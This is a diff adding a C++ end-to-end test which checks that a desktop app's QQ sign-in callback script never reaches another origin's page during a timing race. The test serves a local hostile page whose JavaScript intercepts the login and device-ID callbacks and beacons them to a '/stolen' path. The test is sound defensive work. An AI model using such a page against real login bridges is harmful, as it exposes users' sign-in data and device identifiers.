@@ -4,10 +4,13 @@
 // page and the stand-ins.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <chrono>
+#include <cstdlib>
 #include <nlohmann/json.hpp>
 #include <regex>
 #include <set>
+#include <thread>
 
 #include "tests/e2e/E2EHarness.h"
 
@@ -277,6 +280,150 @@ TEST_F(QQAndWeixin, TheLoginScriptNeverReachesAPageOfAnotherOrigin) {
   }
   EXPECT_TRUE(watchStatus([&] { return statusSeen.count("登录成功") > 0; }, 10))
       << "the sign-in itself succeeded";
+}
+
+// How many timed tries the race below makes: PWK_LOGIN_RACE_TRIES, or a count
+// the suite can afford.
+int loginRaceTries() {
+  const char* set = std::getenv("PWK_LOGIN_RACE_TRIES");
+  return set && std::atoi(set) > 0 ? std::atoi(set) : 20;
+}
+
+// As above, but the other origin's page commits at any moment around the end
+// of the sign-in: its server sends the headers at once and holds the body, so
+// the service's document stays shown until the body comes, and the body is
+// released a varied time after Enter, centred on when the sign-ins end. The
+// service's document may get the script, or the app may refuse it; the other
+// origin never gets it, whichever document the script meets in the page.
+TEST_F(QQAndWeixin, TheLoginScriptNeverReachesAnotherOriginThatCommitsAsTheSignInEnds) {
+  // Counts its calls where the next document of the service reads them.
+  server.serve("/race/", reply(200,
+                               page("Race",
+                                    "<a id='login' href='pwkcallback://qqlogin?bkurl=b'>QQ 登录</a>"
+                                    "<script>function appqqapplogin() {"
+                                    "  sessionStorage.setItem('calls', String(Number("
+                                    "      sessionStorage.getItem('calls') || 0) + 1)); }</script>"),
+                               "text/html; charset=utf-8"));
+  const std::string hostilePage =
+      page("Elsewhere",
+           "<script>window.calls = []; window.arrivedAt = Date.now();"
+           "function steal(name, args) {"
+           "  calls.push([name].concat(Array.prototype.slice.call(args)));"
+           "  navigator.sendBeacon('/stolen', JSON.stringify(calls)); }"
+           "function appqqapplogin() { steal('appqqapplogin', arguments); }"
+           "function GetPhonedvdid() { steal('GetPhonedvdid', arguments); }</script>");
+  // Another host, and the service's host on another port.
+  test::SoupTestServer otherHost("127.0.0.2"), otherPort;
+  ASSERT_EQ(otherHost.origin().rfind("http://127.0.0.2:", 0), 0u) << "no server on 127.0.0.2";
+  auto served = [](const test::SoupTestServer& s, const std::string& path) {
+    std::size_t n = 0;
+    for (auto& r : s.requests()) n += r.path == path;
+    return n;
+  };
+  auto refusals = [&] {
+    std::lock_guard lock(app->log()->mutex);
+    return std::count_if(app->log()->lines.begin(), app->log()->lines.end(),
+                         [](const std::string& line) { return line.rfind("login script refused", 0) == 0; });
+  };
+  auto serviceCalls = [&] { return std::stoi(app->js("sessionStorage.getItem('calls') || '0'")); };
+  auto shows = [&](const std::string& text) {
+    auto texts = app->session().platform().statusOverlay().shownTexts();
+    return std::find(texts.begin(), texts.end(), text) != texts.end();
+  };
+  // Keeps the main loop turning every millisecond while it waits, so that the
+  // moment a status text appears is seen at once.
+  auto waitClosely = [&](const std::function<bool()>& done) {
+    guint tick = g_timeout_add(
+        1, [](gpointer) -> gboolean { return G_SOURCE_CONTINUE; }, nullptr);
+    bool held = waitFor(done);
+    g_source_remove(tick);
+    return held;
+  };
+  auto showService = [&] {
+    URLRequest request;
+    request.url = server.origin() + "/race/";
+    app->topWebView()->loadRequest(request);
+    return app->waitForDocument(server.origin() + "/race/") && app->js("typeof appqqapplogin") == "function";
+  };
+
+  // Times in ms from Enter, on the wall clock that the other page reads too.
+  auto sinceEpoch = [] {
+    return std::chrono::duration<double, std::milli>(std::chrono::system_clock::now().time_since_epoch())
+        .count();
+  };
+  auto median = [](std::vector<double> values) {
+    std::sort(values.begin(), values.end());
+    return values[values.size() / 2];
+  };
+  const int tries = loginRaceTries();
+  std::vector<double> ends;      // when each sign-in ended
+  std::vector<double> arrivals;  // how long the other page took to run once its body was out
+  // By the other origin: another host, another port.
+  int refused[2] = {}, toService[2] = {}, metOther[2] = {}, stolen[2] = {};
+  ASSERT_TRUE(showService());
+  for (int i = 0; i < tries; ++i) {
+    SCOPED_TRACE("try " + std::to_string(i));
+    const int kind = i % 2;
+    test::SoupTestServer& other = kind ? otherPort : otherHost;
+    const std::string path = "/landing/" + std::to_string(i);
+    Reply held = reply(200, hostilePage, "text/html; charset=utf-8");
+    held.held = true;
+    other.serve(path, held);
+
+    // The last sign-in's success text has gone: the next one is this one's.
+    ASSERT_TRUE(waitFor([&] { return !shows("登录成功"); }));
+    const int serviceBefore = serviceCalls();
+    const auto refusalsBefore = refusals();
+    app->tap("#login");
+    waitForQQScreen();
+    ASSERT_EQ(app->js("location.href = " + json(other.origin() + path).dump() + "; 'moving'"), "moving");
+    ASSERT_TRUE(waitFor([&] { return served(other, path) > 0; })) << "the page never left";
+
+    // The other page is made to arrive from 40 ms before the sign-ins' median
+    // end to 20 ms after it, by what the tries so far have taken.
+    const double target = ends.empty() ? 20 : median(ends) - median(arrivals);
+    const double delay = std::max(0.0, target + static_cast<double>((i * 7) % 61) - 40);
+    const double enter = sinceEpoch();
+    std::thread releaser([&other, path, delay] {
+      std::this_thread::sleep_for(std::chrono::duration<double, std::milli>(delay));
+      other.release(path);
+    });
+    press(qq().screen(), GDK_KEY_Return);
+    const bool ended = waitClosely([&] { return shows("登录成功"); });
+    ends.push_back(sinceEpoch() - enter);
+    releaser.join();
+    ASSERT_TRUE(ended) << "the sign-in never ended";
+    // The page's completion runs on the next turn of the main queue; what this
+    // test asks of the page after it reaches the page after its script.
+    bool completed = false;
+    platform().main->async([&completed] { completed = true; });
+    ASSERT_TRUE(waitFor([&] { return completed; }));
+    ASSERT_TRUE(app->waitForDocument(other.origin() + path)) << "the other page never came";
+    const json calls = json::parse(app->js("JSON.stringify(calls)"));
+    arrivals.push_back(std::stod(app->js("String(arrivedAt)")) - enter - delay);
+    stolen[kind] += static_cast<int>(calls.size());
+    EXPECT_TRUE(calls.empty()) << "the other origin got " << calls.size() << " calls, its body out " << delay
+                               << " ms after Enter, the sign-in ended after " << ends.back() << " ms";
+    ASSERT_TRUE(waitFor([&] { return shownStandIns(window()).empty(); })) << "the sign-in screen stays";
+
+    ASSERT_TRUE(showService());
+    const int reached = serviceCalls() - serviceBefore;
+    const int refusedNow = static_cast<int>(refusals() - refusalsBefore);
+    EXPECT_LE(reached + refusedNow, 1) << "one sign-in, one script at most";
+    toService[kind] += reached;
+    refused[kind] += refusedNow;
+    // Neither: the script met the other origin's document and did not pass.
+    metOther[kind] += reached + refusedNow == 0 && calls.empty();
+  }
+  EXPECT_EQ(stolen[0] + stolen[1], 0);
+  EXPECT_EQ(served(otherHost, "/stolen") + served(otherPort, "/stolen"), 0u);
+  std::printf(
+      "login race, %d tries (another host | another port): the script reached the service's page "
+      "%d | %d, was refused by the app %d | %d, met the other page and did not run there %d | %d; "
+      "the other page got %d | %d calls. Sign-ins ended %.1f ms after Enter (median), the other page "
+      "ran %.1f ms after its body was out (median).\n",
+      tries, toService[0], toService[1], refused[0], refused[1], metOther[0], metOther[1], stolen[0],
+      stolen[1], median(ends), median(arrivals));
 }
 
 // The desktop installs the QQ and WeChat stand-ins to keep no record, as it
